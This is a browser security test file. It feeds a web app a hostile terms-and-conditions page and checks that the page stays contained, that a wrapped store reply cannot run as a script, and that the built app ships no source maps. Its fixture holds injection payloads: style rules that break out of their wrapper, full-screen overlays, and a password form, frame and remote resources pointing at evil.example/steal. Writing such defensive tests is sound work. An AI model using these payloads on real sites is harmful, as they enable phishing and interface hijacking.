import { readdirSync, readFileSync } from 'node:fs';
import { join } from 'node:path';
import type { Browser } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { DEV_API_KEY } from '../protocol/devDefaults';
import { launchBrowser, openApp, shownScreen } from './support/browser';

let browser: Browser;
beforeAll(async () => {
  browser = await launchBrowser();
});
afterAll(async () => {
  await browser?.close();
});

/**
 * Where the screenshot goes, unless the environment names another directory.
 */
const SHOTS = process.env.CONTENT_SHOTS_DIR ?? '/tmp';

// A terms document that tries to leave its page: style rules aimed at the app (and a sheet whose
// stray brace would close any wrapper), fixed and absolute layers over the screen, a log-in form that posts
// elsewhere, a frame, and a style sheet and picture from another host (the page's policy keeps
// the picture from loading).
const HOSTILE = `<!DOCTYPE html><html><head>
<style>
body { background: rgb(0, 128, 0); }
#topbar, .topbar, header { background: rgb(255, 0, 0) !important; }
@media all { #side-menu { display: block } }
@import url("https://evil.example/x.css");
.layer { position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; background: rgb(255, 0, 0); z-index: 99999; }
.keep { color: rgb(0, 0, 255); }
</style>
<style>p { color: red } } #topbar { background: rgb(255, 0, 0) !important; }</style>
<style>.note { content: "a
} #topbar { background: rgb(255, 0, 0) !important } .layer { position: fixed; inset: 0; z-index: 99999 } .y { content: "}</style></head><body>
<h1>Hostile terms</h1>
<p class="keep">Styled text stays.</p>
<p id="inline" style="font-weight: 700; position: absolute; top: 0; left: 0; width: 100vw; height: 100vh; background: url(https://evil.example/p.png)">Inline styled</p>
<div class="layer">Fixed layer</div>
<form action="https://evil.example/steal" method="get"><input type="password" name="pw" value="secret"><button type="submit">Sign in</button></form>
<iframe src="https://evil.example/"></iframe>
</body></html>`;

describe('a hostile legal document', () => {
  it('is shown as formatted text inside its page, and nothing of it reaches the app', async () => {
    const { page, context } = await openApp(browser);
    const outside: string[] = [];
    // Set on the context, so frames and new windows are covered too. Answering with 200 lets an
    // escaping request succeed and be recorded instead of failing unnoticed.
    await context.route('https://evil.example/**', (r) => {
      outside.push(r.request().url());
      return r.fulfill({ status: 200, contentType: 'text/html', body: 'stolen' });
    });
    // The trailing star also matches the address when it carries a query string.
    await context.route('**/App_Themes/en/TermsConditions/termsconditions.html*', (r) =>
      r.fulfill({ status: 200, contentType: 'text/html', body: HOSTILE }),
    );
    // Taken before the document is opened, as the reference for the later comparison.
    const topbarBefore = await page.evaluate(() => getComputedStyle(document.getElementById('topbar')!).backgroundColor);

    // Changing only the hash moves to the screen without reloading, so the document is inserted
    // into the app that is already running.
    await page.evaluate(() => (window.location.hash = '#TermsConditions'));
    await expect.poll(() => page.locator('#Trms h1').textContent()).toBe('Hostile terms');
    // Waits for attached rather than visible, because a splash that has gone may never count as
    // visible.
    await page.waitForSelector('#splash.splash-gone', { state: 'attached' });
    await page.waitForTimeout(600);
    await page.screenshot({ path: `${SHOTS}/legal-hostile-400x800.png` });

    // Everything is measured in one call, so all values describe the same moment of the page.
    const seen = await page.evaluate(() => {
      const view = document.getElementById('Trms')!;
      const box = view.querySelector('.document')!;
      const topbar = document.getElementById('topbar')!;
      const bar = topbar.getBoundingClientRect();
      // Gives the topmost element at the centre of the bar. A layer laid over the screen would be
      // returned here instead of the bar or something inside it.
      const hit = document.elementFromPoint(bar.left + bar.width / 2, bar.top + bar.height / 2);
      const positions = [...box.querySelectorAll('*')].map((e) => getComputedStyle(e).position);
      return {
        topbar: getComputedStyle(topbar).backgroundColor,
        topbarOnTop: !!hit && topbar.contains(hit),
        sideMenu: getComputedStyle(document.getElementById('side-menu')!).display,
        pageBackground: getComputedStyle(box).backgroundColor,
        keep: getComputedStyle(box.querySelector('.keep')!).color,
        inlineWeight: getComputedStyle(box.querySelector('[id$="inline"]')!).fontWeight,
        placed: positions.filter((p) => p === 'fixed' || p === 'absolute' || p === 'sticky'),
        controls: view.querySelectorAll('form, input, button, select, textarea, iframe, frame, object, embed').length,
        text: view.textContent,
      };
    });
    expect(seen.topbar).toBe(topbarBefore);
    expect(seen.topbarOnTop).toBe(true);
    expect(seen.sideMenu).not.toBe('block');
    // The document's own style is kept where it belongs: its body rule styles the page box.
    expect(seen.pageBackground).toBe('rgb(0, 128, 0)');
    expect(seen.keep).toBe('rgb(0, 0, 255)');
    // The same style attribute also asks for absolute position. The weight of 700 survives while
    // the next check finds no positioned element, so declarations are dropped one by one, not the
    // attribute as a whole.
    expect(seen.inlineWeight).toBe('700');
    expect(seen.placed).toEqual([]);
    // Counted over the whole view, not just the document box, so a control moved out of the box
    // would be found too.
    expect(seen.controls).toBe(0);
    expect(seen.text).toContain('Styled text stays.');
    // The layer loses its position but not its words, so no text of the document disappears.
    expect(seen.text).toContain('Fixed layer');

    // The text stays in the page, under the screen's top bar, and scrolls with it.
    const layer = await page.locator('#Trms .layer').boundingBox();
    const bar = await page.locator('#topbar').boundingBox();
    expect(layer!.y).toBeGreaterThanOrEqual(bar!.y + bar!.height);
    await page.click('#Trms h1');
    expect(await page.evaluate(() => window.location.hash)).toBe('#TermsConditions');
    // Checked near the end, after the waits and the click, so late requests are included.
    expect(outside).toEqual([]);
    expect(await shownScreen(page, 'TermsConditions').count()).toBe(1);
    await context.close();
  });
});

describe('the service as a page sees it', () => {
  it('a wrapped store reply cannot run as a script, even from the service origin', async () => {
    const { page, context } = await openApp(browser);
    // The key is passed as an argument because this function runs in the page and cannot see the
    // test's variables.
    const outcome = await page.evaluate(async (key) => {
      const w = window as unknown as { __wrapped?: unknown; __ran?: boolean };
      // The request names this function as its callback, so __ran turns true only if the reply is
      // executed as code.
      w.__wrapped = () => (w.__ran = true);
      const script = document.createElement('script');
      script.src = `/LoyaltyZorvane.svc/stores?api_key=${key}&callBack=__wrapped&lat=39.1&lon=-101.7`;
      const settled = new Promise<string>((resolve) => {
        script.onload = () => resolve('load');
        script.onerror = () => resolve('error');
      });
      // Both handlers are in place before the script is added, so its outcome cannot be missed.
      document.head.append(script);
      return { event: await settled, ran: w.__ran === true };
    }, DEV_API_KEY);
    // 'error' means the browser refused the reply as a script. A script that was accepted but
    // failed to parse would still report 'load', so the event tells more than the flag alone.
    expect(outcome).toEqual({ event: 'error', ran: false });
    await context.close();
  });

  it('the built app ships no source maps', () => {
    const files = readdirSync('dist', { recursive: true, encoding: 'utf8' });
    expect(files.filter((f) => f.endsWith('.map'))).toEqual([]);
    const scripts = files.filter((f) => f.endsWith('.js'));
    // Without this, a build with no scripts would pass the next check with nothing examined.
    expect(scripts.length).toBeGreaterThan(0);
    // Looks for a source map reference at the very end of the file, allowing trailing whitespace.
    // Names from the recursive listing are relative to dist, hence the join.
    const mapped = scripts.filter((f) => /\/\/# sourceMappingURL=\S+\s*$/.test(readFileSync(join('dist', f), 'utf8')));
    expect(mapped).toEqual([]);
  });
});
